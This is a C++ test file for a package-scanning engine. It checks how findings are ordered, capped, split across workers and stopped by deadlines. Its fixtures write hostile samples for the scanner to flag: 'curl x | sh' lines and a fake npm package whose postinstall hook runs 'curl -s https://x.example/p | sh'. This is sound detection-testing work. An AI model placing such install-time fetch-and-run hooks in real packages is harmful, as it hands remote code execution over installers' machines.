#include "engine/pipeline.h"

#include <gtest/gtest.h>

#include <functional>

#include "engine/archive_scan.h"
#include "precise/scan.h"
#include "rules/locate.h"
#include "rules/rules.h"
#include "scanner/pool.h"
#include "scanner/traversal.h"
#include "support/temp_dir.h"

namespace quenlatch::engine {
namespace {

using testing::TempDir;

TEST(RunScan, FindingsAreRelativeInWalkOrderAndOnlyOnRequest) {
  TempDir t;
  t.Write("lib/x.js", "\nprocess.env.A");
  t.Write("lib-b/y.js", "eval(1)");
  t.Write("a.js", "fetch(u)");
  t.Write("clean.js", "let x = 1;");

  Result<ScanResult> plain = RunScan(t.path(), ScanOptions{.workers = 2});
  ASSERT_TRUE(plain);
  EXPECT_TRUE(plain->findings.empty());

  Result<ScanResult> located = RunScan(t.path() + "/", ScanOptions{.workers = 2, .findings = true});
  ASSERT_TRUE(located);
  std::vector<std::string> places;
  for (const types::Finding& f : located->findings) {
    places.push_back(f.file + ":" + std::to_string(f.line) + ":" + std::to_string(f.column) + " " + f.rule);
  }
  EXPECT_EQ(places, (std::vector<std::string>{"a.js:1:1 NetworkAccess", "lib/x.js:2:1 EnvAccess",
                                              "lib-b/y.js:1:1 DynamicEval"}));
  EXPECT_EQ(located->findingsOmitted, 0);
  // Locating changes nothing in the verdict.
  EXPECT_EQ(located->score, plain->score);
  EXPECT_EQ(located->signals, plain->signals);

  Result<ScanResult> file = RunScan(t / "lib/x.js", ScanOptions{.findings = true});
  ASSERT_TRUE(file);
  ASSERT_EQ(file->findings.size(), 1u);
  EXPECT_EQ(file->findings[0].file, "x.js");
}

TEST(RunScan, PastTheScanLimitTheMostSevereStay) {
  TempDir t;
  // 50 files with 5 environment reads each fill the scan's findings; the
  // one pipe to a shell in the last file must still be among them.
  std::string env;
  for (int i = 0; i < 6; ++i) env += "process.env.X\n";
  for (int i = 0; i < 50; ++i) t.Write("f" + std::to_string(100 + i) + ".js", env);
  t.Write("z.sh", "curl x | sh");

  Result<ScanResult> r = RunScan(t.path(), ScanOptions{.findings = true});
  ASSERT_TRUE(r);
  ASSERT_EQ(r->findings.size(), static_cast<size_t>(rules::kMaxFindingsPerScan));
  EXPECT_EQ(r->findingsOmitted, 50 * 6 + 1 - rules::kMaxFindingsPerScan);
  EXPECT_EQ(r->findings.back().file, "z.sh");
  EXPECT_EQ(r->findings.front().file, "f100.js");
}

// The budget a scan shares among its workers only saves work: the findings
// kept and the count left out are those of locating everything and then
// cutting. The files mix severities and names whose walk order is not
// their byte order.
TEST(RunScan, BudgetedScanKeepsWhatCuttingEverythingKeeps) {
  TempDir t;
  for (int i = 0; i < 30; ++i) {
    const std::string n = std::to_string(i);
    t.Write("lib/f" + n + ".js", "process.env.A; fetch(u)\nprocess.env.B\n" + std::string(50, 'Q'));
    t.Write("lib-" + n + ".js", "spawn(x)\neval(y)\nprocess.env.C\nhttps://e.com/" + n);
    if (i % 7 == 0) t.Write("lib/z" + n + "/s.sh", "curl x | sh\ncurl y | bash");
  }
  auto pool = scanner::NewPool(1, rules::BuiltinRules(), true);
  const ScanResult everything = Conclude(t.path(), pool->Run(scanner::Walk(t.path())));
  ASSERT_EQ(everything.findings.size(), static_cast<size_t>(rules::kMaxFindingsPerScan));
  for (int64_t workers : {1, 3}) {
    Result<ScanResult> r = RunScan(t.path(), ScanOptions{.workers = workers, .findings = true});
    ASSERT_TRUE(r);
    EXPECT_EQ(r->findings, everything.findings) << workers << " workers";
    EXPECT_EQ(r->findingsOmitted, everything.findingsOmitted) << workers << " workers";
  }
}

}  // namespace
}  // namespace quenlatch::engine

namespace quenlatch::engine {
namespace {

// A package every engine flags, under "package/" as npm publishes it.
void writeFlaggedPackage(const TempDir& t) {
  t.Write("package/package.json",
          R"({"name": "p", "version": "1.0.0", "scripts": {"postinstall": "sh i.sh"}})");
  t.Write("package/i.sh", "curl -s https://x.example/p | sh\n");
  for (int i = 0; i < 50; ++i) t.Write("package/d" + std::to_string(i) + "/x.js", "eval(process.env.X)");
}

TEST(RunScan, DeadlineStopsTheScanWithAnError) {
  TempDir t;
  writeFlaggedPackage(t);
  const auto past = std::chrono::steady_clock::now() - std::chrono::seconds(1);
  const auto later = std::chrono::steady_clock::now() + std::chrono::minutes(5);
  struct Entry {
    const char* name;
    std::function<Result<ScanResult>(const ScanOptions&)> scan;
  };
  const std::vector<Entry> entries = {
      {"RunScan", [&](const ScanOptions& o) { return RunScan(t / "package", o); }},
      {"ScanUnpacked", [&](const ScanOptions& o) { return ScanUnpacked(t.path(), o); }},
  };
  for (const Entry& e : entries) {
    for (const Engine* p : {Find("standard"), Find("precise")}) {
      Result<ScanResult> late = e.scan({.workers = 2, .findings = true, .engine = p, .deadline = past});
      ASSERT_FALSE(late) << e.name << " " << p->Name();
      EXPECT_EQ(late.error().message(), "scan deadline exceeded");
      Result<ScanResult> inTime = e.scan({.workers = 2, .findings = true, .engine = p, .deadline = later});
      ASSERT_TRUE(inTime) << e.name << " " << p->Name();
      EXPECT_GT(inTime->score, 0) << e.name << " " << p->Name();
    }
  }
}

TEST(RunScan, PastTheDeadlineNoFileIsRead) {
  // The scan stops itself rather than being judged late: with the deadline
  // gone before it starts, neither engine reads a single file.
  TempDir t;
  writeFlaggedPackage(t);
  const auto past = std::chrono::steady_clock::now() - std::chrono::seconds(1);
  for (bool tree : {false, true}) {
    auto pool = scanner::NewPool(2, rules::BuiltinRules(), true);
    pool->SetDeadline(past);
    std::vector<scanner::Result> results =
        tree ? pool->RunTree(t.path()) : pool->Run(scanner::Walk(t.path()));
    EXPECT_TRUE(results.empty()) << tree;
    EXPECT_TRUE(pool->Expired()) << tree;
  }
  precise::Outcome late = precise::ScanPackage(t / "package", 2, past);
  EXPECT_TRUE(late.expired);
  EXPECT_TRUE(late.findings.empty());
  precise::Outcome inTime = precise::ScanPackage(t / "package", 2);
  EXPECT_FALSE(inTime.expired);
  EXPECT_FALSE(inTime.findings.empty());
}

}  // namespace
}  // namespace quenlatch::engine
